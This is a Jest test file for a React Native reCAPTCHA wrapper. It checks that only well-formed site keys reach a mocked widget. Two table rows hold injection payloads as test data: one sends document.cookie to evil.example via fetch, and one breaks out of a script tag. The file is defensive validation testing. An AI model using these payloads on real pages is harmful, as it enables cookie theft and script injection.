/*
 * Stands a plain view in for the reCAPTCHA widget, renders Recaptcha once per table row and checks
 * which siteKey reaches that view.
 */
import { render, screen } from '@testing-library/react-native';

import { Recaptcha } from './Recaptcha';

jest.mock('react-native-recaptcha-that-works', () => {
  // Jest hoists this mock above the imports, so the factory must fetch View itself.
  const { View } = jest.requireActual<typeof import('react-native')>('react-native');
  return {
    __esModule: true,
    // Spreading the props keeps siteKey readable on the view found by its testID.
    default: (props: { siteKey: string }) => <View testID="widget" {...props} />,
  };
});

test.each([
  [
    'Google-style key',
    '6LeIxAcTAAAAAJcZVRqyHh71UMIEGNQ_MXjiZKhI',
    '6LeIxAcTAAAAAJcZVRqyHh71UMIEGNQ_MXjiZKhI',
  ],
  ['no key', undefined, ''],
  [
    'a key that would end the script string',
    "x';fetch('https://evil.example/'+document.cookie);//",
    '',
  ],
  ['markup', '</script><script>alert(1)</script>', ''],
  ['blanks', 'abc def', ''],
])('the widget gets only a key that can be one: %s', async (_name, key, given) => {
  await render(<Recaptcha siteKey={key} baseUrl="https://backend.test" />);
  expect(screen.getByTestId('widget').props.siteKey).toBe(given);
});
